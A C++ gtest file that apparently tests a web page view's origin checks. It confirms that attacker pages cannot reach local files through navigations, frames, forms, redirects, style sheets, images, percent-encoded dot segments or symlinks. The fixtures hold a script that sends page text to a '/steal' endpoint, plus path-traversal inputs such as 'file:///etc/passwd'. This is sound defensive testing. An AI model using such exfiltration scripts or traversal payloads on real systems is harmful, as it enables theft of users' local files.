// An attacker's page on the loopback server tries every road to a local file:
// a script's navigation, a link, a frame, a redirect, a form, a style sheet and
// a picture, in the channel's kind of view and in the ads' kind, whose
// delegate lets every navigation that is not a link click through. None of
// the file's bytes reach the page or the server, the page stays, and the log
// says what was refused. A page the program loaded from a folder reads only
// below it, each file checked as it is opened: its dots, then its links.

#include <gtest/gtest.h>

#include <filesystem>
#include <functional>
#include <string>
#include <vector>

#include "Platform/WebPage/FetchOrigin.h"
#include "Platform/WebPage/LocalFilePath.h"
#include "Platform/WebPage/PageFetcher.h"
#include "Platform/WebPage/PageLog.h"
#include "Platform/WebPage/PageTasks.h"
#include "Platform/WebPage/PageView.h"
#include "Platform/WebPage/Script/InstallPageScripts.h"
#include "Platform/WebPage/Script/WebViewScripts.h"
#include "Platform/WebPage/URLErrors.h"
#include "Platform/WebPage/URLText.h"
#include "Platform/WebView/WebView.h"
#include "TestSupport/LoopbackServer/LoopbackServer.h"
#include "TestSupport/TempDirectory.h"

namespace
{
const char* const kOriginSecret = "SECRET-BYTES-4711";

std::vector<std::string>& OriginLog()
{
    static std::vector<std::string> lines;
    return lines;
}

size_t OriginLinesWith(const std::string& words)
{
    size_t count = 0;
    for (const std::string& line : OriginLog())
        count += line.find(words) != std::string::npos ? 1 : 0;
    return count;
}

}  // namespace

// Lets everything through, as the ads' view does with every navigation that is not a link click.
struct LetsAllThrough : webpage::PageViewDelegate, webview::WebViewDelegate
{
    bool ShouldStartLoad(webpage::PageView&, const webpage::Navigation& navigation) override
    {
        asked.push_back(navigation.url);
        return true;
    }
    bool ShouldStartLoad(webview::WebView&, const webview::Navigation& navigation) override
    {
        asked.push_back(navigation.url);
        return true;
    }
    std::vector<std::string> asked;
};

class PageOriginTest : public ::testing::Test
{
protected:
    void SetUp() override
    {
        OriginLog().clear();
        webpage::SetPageLogHandler([](const std::string& line) { OriginLog().push_back(line); });
        webpage::SetPageClock([this]() { return m_Clock; });
        webpage::SetPageTaskPoster([this](webpage::PageTask task) { m_Frame.push_back(std::move(task)); });
        webpage::InstallPageScripts();
        webview::WebView::SetLoadsPages(true);

        m_Secret = "file://" + m_Files.File("secret.html");
        ASSERT_TRUE(testsupport::WriteFileText(m_Files.File("secret.html"), std::string("<body>") + kOriginSecret + "</body>"));
        ASSERT_TRUE(testsupport::WriteFileText(m_Files.File("secret.css"),
                                               "body{background:url(" + m_Server.url("/sheet-read") + ")}"));
        ASSERT_TRUE(testsupport::WriteFileText(m_Files.File("secret.png"), kOriginSecret));
        const std::string sheet = "file://" + m_Files.File("secret.css");
        const std::string picture = "file://" + m_Files.File("secret.png");
        m_Server.route("GET", "/attack",
                       {testsupport::LoopbackReply::text(
                           200, "<html><head><link rel=stylesheet href='" + sheet + "'><style>@import url('" + sheet +
                                    "');</style></head><body><p>attacker</p><img src='" + picture +
                                    "'><div style='background:url(" + picture +
                                    ")'>x</div><script>"
                                    // Sends what the document holds later, after the navigations below.
                                    "setInterval(function () { var i = document.createElement('img');"
                                    " i.src = '/steal?d=' + encodeURIComponent(document.documentElement.textContent);"
                                    " document.body.appendChild(i); }, 500);</script></body></html>")});
        m_Server.route("GET", "/redirect", {testsupport::LoopbackReply::redirect(m_Secret)});
    }

    void TearDown() override
    {
        webview::WebView::SetLoadsPages(false);
        webpage::WebViewScripts::Detach();
        webpage::PageView::SetScriptEvaluatorMaker(nullptr);
        webpage::SetPageTaskPoster(nullptr);
        webpage::SetPageClock(nullptr);
        webpage::SetPageLogHandler(nullptr);
    }

    // Frames of the player, each a second later, its page drawn.
    void Frames(int count, const std::function<void()>& draw)
    {
        for (int i = 0; i < count; ++i)
        {
            m_Clock += 1.0;
            std::vector<webpage::PageTask> tasks;
            tasks.swap(m_Frame);
            for (const auto& task : tasks)
                task();
            draw();
        }
    }

    // Nothing of the file reached the server, and the leak's own requests did come.
    void ExpectNothingSent()
    {
        size_t leaks = 0;
        for (const testsupport::RecordedRequest& request : m_Server.requests())
        {
            EXPECT_EQ(request.query.find("SECRET"), std::string::npos) << request.path << "?" << request.query;
            EXPECT_NE(request.path, "/sheet-read") << "the local style sheet was read";
            leaks += request.path == "/steal" ? 1 : 0;
        }
        EXPECT_GT(leaks, 0u) << "the page's way out works, for what it may read";
    }

    void ExpectEveryRoadRefused()
    {
        EXPECT_GE(OriginLinesWith("style sheet " + std::string("file://") + m_Files.File("secret.css") + " left out"), 1u);
        EXPECT_GE(OriginLinesWith("image file://" + m_Files.File("secret.png") + " left out"), 1u);
        EXPECT_GE(OriginLinesWith("the navigation to " + m_Secret), 4u)
            << "the script's, the frame's, the link's and the form's";
        EXPECT_EQ(OriginLinesWith("the redirect to " + m_Secret + " is refused"), 1u);
        EXPECT_GE(OriginLinesWith("does not read local files"), 7u);
    }

    double m_Clock = 1.0;
    std::vector<webpage::PageTask> m_Frame;
    testsupport::LoopbackServer m_Server;
    testsupport::TempDirectory m_Files;
    std::string m_Secret;
    LetsAllThrough m_Delegate;
};

TEST_F(PageOriginTest, AWebPageInAPageViewReachesNoLocalFileByAnyRoad)
{
    webpage::PageView view(uikit::Rect{0, 0, 200, 150});
    view.SetDelegate(&m_Delegate);
    const auto draw = [&view]() {
        view.GetPageSurface().GetRenderer().SetViewport(200, 150);
        view.GetPageSurface().GetRenderer().Draw(0, 0, 1.0, uikit::Color::White());
    };
    view.LoadRequest(m_Server.url("/attack"));
    Frames(1, draw);
    ASSERT_EQ(view.GetDocumentURL(), m_Server.url("/attack"));

    view.EvaluateScript("location.href = '" + m_Secret + "';");
    view.EvaluateScript("var f = document.createElement('iframe'); f.src = '" + m_Secret + "'; document.body.appendChild(f);");
    EXPECT_FALSE(view.TapLink(m_Secret));
    EXPECT_FALSE(view.SubmitForm(m_Secret, {{"q", "1"}}));
    view.EvaluateScript("location.href = '/redirect';");
    Frames(3, draw);

    EXPECT_EQ(view.GetDocumentURL(), m_Server.url("/attack")) << "the page stays";
    EXPECT_EQ(view.EvaluateScript("document.body.textContent.indexOf('attacker') >= 0"), "true");
    for (const std::string& asked : m_Delegate.asked)
        EXPECT_NE(asked, m_Secret) << "a refused navigation is never offered";
    ExpectEveryRoadRefused();
    ExpectNothingSent();
}

TEST_F(PageOriginTest, AWebPageInAWebViewThatLetsEveryNavigationThroughReachesNoLocalFile)
{
    webview::WebView view(uikit::Rect{0, 0, 200, 150});
    view.SetDelegate(&m_Delegate);
    const auto draw = [&view]() {
        view.GetPageSurface().GetRenderer().SetViewport(200, 150);
        view.GetPageSurface().GetRenderer().Draw(0, 0, 1.0, uikit::Color::White());
    };
    view.LoadRequest(*webview::URL::FromString(m_Server.url("/attack")));
    Frames(1, draw);
    ASSERT_EQ(view.GetMainDocumentURL(), m_Server.url("/attack"));

    view.EvaluateScript("location.href = '" + m_Secret + "';");
    view.EvaluateScript("var f = document.createElement('iframe'); f.src = '" + m_Secret + "'; document.body.appendChild(f);");
    for (const webview::NavigationType type : {webview::kNavigationTypeLinkClicked, webview::kNavigationTypeFormSubmitted})
    {
        webview::Navigation navigation;
        navigation.url = m_Secret;
        navigation.type = type;
        navigation.sourceFrame = view.GetMainFrame();
        EXPECT_FALSE(view.EmitNavigation(navigation));
    }
    view.EvaluateScript("location.href = '/redirect';");
    Frames(3, draw);

    EXPECT_EQ(view.EvaluateScript("document.body.textContent.indexOf('attacker') >= 0"), "true") << "the page stays";
    ExpectEveryRoadRefused();
    ExpectNothingSent();
}

TEST_F(PageOriginTest, APageTheProgramLoadsFromAFolderReadsOnlyBelowIt)
{
    const std::string folder = m_Files.File("bundle");
    std::filesystem::create_directories(folder);
    ASSERT_TRUE(testsupport::WriteFileText(folder + "/own.css", "body{margin:0;background:#ff0000}"));
    ASSERT_TRUE(testsupport::WriteFileText(folder + "/next.html", "<title>Next</title>"));
    ASSERT_TRUE(testsupport::WriteFileText(folder + "/page.html",
                                           "<link rel=stylesheet href='own.css'><img src='../secret.png'>"
                                           "<script>location.href = '../secret.html';</script>"));
    webpage::PageView view(uikit::Rect{0, 0, 40, 30});
    view.SetDelegate(&m_Delegate);
    view.LoadRequest("file://" + folder + "/page.html");
    const auto draw = [&view]() { view.GetPageSurface().GetRenderer().SetViewport(40, 30); };
    Frames(2, draw);
    const auto picture = view.GetPageSurface().GetRenderer().Draw(0, 0, 1.0, uikit::Color::White());
    EXPECT_EQ(picture->bgra[2], 255) << "its own style sheet read";
    EXPECT_EQ(picture->bgra[1], 0);
    EXPECT_GE(OriginLinesWith("a local page reads only files below its own folder"), 2u) << "the picture and the navigation";
    EXPECT_EQ(view.GetDocumentURL(), "file://" + folder + "/page.html");
    view.EvaluateScript("location.href = 'next.html';");
    Frames(1, draw);
    EXPECT_EQ(view.GetDocumentTitle(), "Next") << "a page of its own folder";
}

// The attacker's page of a folder with a link "in" to a folder two below: "in/../.." walked after
// the link stays in the folder, but taken out of the address first it is the folder above, where
// the secrets lie. Its style sheets, its script's navigation and its frame read none of them.
TEST_F(PageOriginTest, ALocalPageThatClimbsThroughALinkReadsNothingAboveItsFolder)
{
    const std::string folder = m_Files.File("page");
    std::filesystem::create_directories(folder + "/sub/deeper");
    std::filesystem::create_directory_symlink("sub/deeper", folder + "/in");
    ASSERT_TRUE(testsupport::WriteFileText(
        folder + "/index.html",
        "<html><head><link rel=stylesheet href='in/../../secret.css'><style>@import url('in/%2e%2e/%2e%2e/secret.css');"
        "</style></head><body><p>attacker</p><img src='in/../../secret.png'><script>"
        "setInterval(function () { var i = document.createElement('img');"
        " i.src = '" + m_Server.url("/steal") + "?d=' + encodeURIComponent(document.documentElement.textContent);"
        " document.body.appendChild(i); }, 500);"
        "var f = document.createElement('iframe'); f.src = 'in/%2E%2E/%2E%2E/secret.html'; document.body.appendChild(f);"
        "location.href = 'in/../../secret.html';</script></body></html>"));
    webpage::PageView view(uikit::Rect{0, 0, 200, 150});
    view.SetDelegate(&m_Delegate);
    const auto draw = [&view]() {
        view.GetPageSurface().GetRenderer().SetViewport(200, 150);
        view.GetPageSurface().GetRenderer().Draw(0, 0, 1.0, uikit::Color::White());
    };
    view.LoadRequest("file://" + folder + "/index.html");
    Frames(3, draw);

    EXPECT_EQ(view.GetDocumentURL(), "file://" + folder + "/index.html") << "the page stays";
    for (const std::string& asked : m_Delegate.asked)
        EXPECT_EQ(asked.find("secret"), std::string::npos) << asked << ": a refused navigation is never offered";
    EXPECT_GE(OriginLinesWith("a local page reads only files below its own folder"), 5u)
        << "the sheet, the import, the picture, the frame and the navigation";
    ExpectNothingSent();
}

TEST(FetchOriginTest, WhoMayReachWhat)
{
    const auto program = webpage::FetchOrigin::Program();
    const auto web = webpage::FetchOrigin::Page("https://ads.test/creative.html");
    const auto blank = webpage::FetchOrigin::Page("about:blank");
    const auto local = webpage::FetchOrigin::Page("file:///bundle/pages/index.html");
    struct Case
    {
        std::string url;
        webpage::FetchOrigin origin;
        bool allowed;
    };
    const Case cases[] = {
        {"https://other.test/x", web, true},          {"http://127.0.0.1:9/x", blank, true},
        {"file:///etc/passwd", web, false},           {"FILE:///etc/passwd", web, false},
        {"file:///etc/passwd", blank, false},         {"file:///etc/passwd", webpage::FetchOrigin::Page(""), false},
        {"file:///etc/passwd", program, true},        {"file:///bundle/pages/img/a.png", local, true},
        {"file://localhost/bundle/pages/a.css", local, true}, {"file:///bundle/pages/../secret", local, false},
        {"file:///bundle/pages/%2e%2e/secret", local, false}, {"file:///bundle/other/a.css", local, false},
        {"file:///bundle/pages", local, false},       {"file://elsewhere/bundle/pages/a", local, false},
        {"file:///bundle/pages/a%00b", local, false}, {"ftp://host/x", program, false},
        {"gopher://host/", web, false},               {"javascript:alert(1)", web, false},
    };
    for (const Case& c : cases)
        EXPECT_EQ(webpage::MayFetch(c.url, c.origin), c.allowed) << c.url << " from " << c.origin.documentURL;
}

TEST(FetchOriginTest, DotSegmentsGoAsRFC3986TakesThemOut)
{
    const std::pair<const char*, const char*> cases[] = {
        {"/a/b/c/./../../g", "/a/g"}, {"mid/content=5/../6", "mid/6"}, {"/a/b/..", "/a/"},
        {"/a/./b/.", "/a/b/"},        {"/../../x", "/x"},              {"/a/...", "/a/..."},
        {"/a/..b/.c", "/a/..b/.c"},   {"", ""},
    };
    for (const auto& [path, removed] : cases)
        EXPECT_EQ(webpage::RemoveDotSegments(path), removed) << path;
}

// A page the program loaded from a folder, with links in it: "in" to a folder below, "up" to the
// folder's parent and "out" to a folder elsewhere. Each file holds its own name, so that what is
// read tells which file was opened; it must be the one the check allowed.
class LocalPageFolderTest : public ::testing::Test
{
protected:
    void SetUp() override
    {
        m_Page = m_Files.File("site/page");
        std::filesystem::create_directories(m_Page + "/sub/deeper");
        std::filesystem::create_directories(m_Files.File("elsewhere"));
        for (const std::string name : {"site/secret.txt", "site/page/own.txt", "site/page/sub/own.txt",
                                       "site/page/sub/deeper/inner.txt", "elsewhere/secret.txt", "site/page/a b%.txt"})
            ASSERT_TRUE(testsupport::WriteFileText(m_Files.File(name), name));
        std::filesystem::create_directory_symlink("sub/deeper", m_Page + "/in");
        std::filesystem::create_directory_symlink("..", m_Page + "/up");
        std::filesystem::create_directory_symlink(m_Files.File("elsewhere"), m_Page + "/out");
        m_Document = "file://" + m_Page + "/index.html";
    }

    testsupport::TempDirectory m_Files;
    std::string m_Page;
    std::string m_Document;
};

TEST_F(LocalPageFolderTest, WhatALocalPageReadsIsTheFileItsCheckAllowed)
{
    struct Case
    {
        const char* address;
        // The file read, from the temporary folder; empty when refused.
        const char* read;
    };
    const Case cases[] = {
        {"in/../../secret.txt", ""},                    // dots after a link: the link's target is not their base
        {"in/%2e%2e/%2e%2e/secret.txt", ""},            // escaped dots are dots
        {"in/%2E%2E/own.txt", "site/page/own.txt"},     // not site/page/sub/own.txt, where the link's ".." goes
        {"sub/../in/inner.txt", "site/page/sub/deeper/inner.txt"},  // dots before a link
        {"in/./inner.txt", "site/page/sub/deeper/inner.txt"},
        {"up/secret.txt", ""},                          // a link to the folder's parent
        {"up/page/own.txt", "site/page/own.txt"},       // back into the folder through it
        {"out/secret.txt", ""},                         // a link out of the folder
        {"%2e%2e/secret.txt", ""},
        {"sub/%2e%2e%2f%2e%2e/secret.txt", ""},         // an escaped slash is a slash
        {"a%20b%25.txt", "site/page/a b%.txt"},
    };
    const webpage::FetchOrigin page = webpage::FetchOrigin::Page(m_Document);
    for (const Case& c : cases)
    {
        const std::string url = webpage::ResolveURL(m_Document, c.address);
        const webpage::FetchResult fetched = webpage::FetchPage(url, page);
        if (*c.read == '\0')
        {
            EXPECT_FALSE(fetched.ok) << c.address << " read " << fetched.body;
            EXPECT_EQ(fetched.errorCode, webpage::kErrorNoPermissionsToReadFile) << c.address;
            EXPECT_FALSE(webpage::MayFetch(url, page)) << c.address;
            continue;
        }
        ASSERT_TRUE(fetched.ok) << c.address << ": " << fetched.errorText;
        EXPECT_EQ(fetched.body, c.read) << c.address;
    }
    // The program's own load of the same kind of address reads the file it names, dots and all.
    const webpage::FetchResult own =
        webpage::FetchPage("file://" + m_Page + "/in/%2e%2e/own.txt", webpage::FetchOrigin::Program());
    ASSERT_TRUE(own.ok) << own.errorText;
    EXPECT_EQ(own.body, "site/page/own.txt");
}
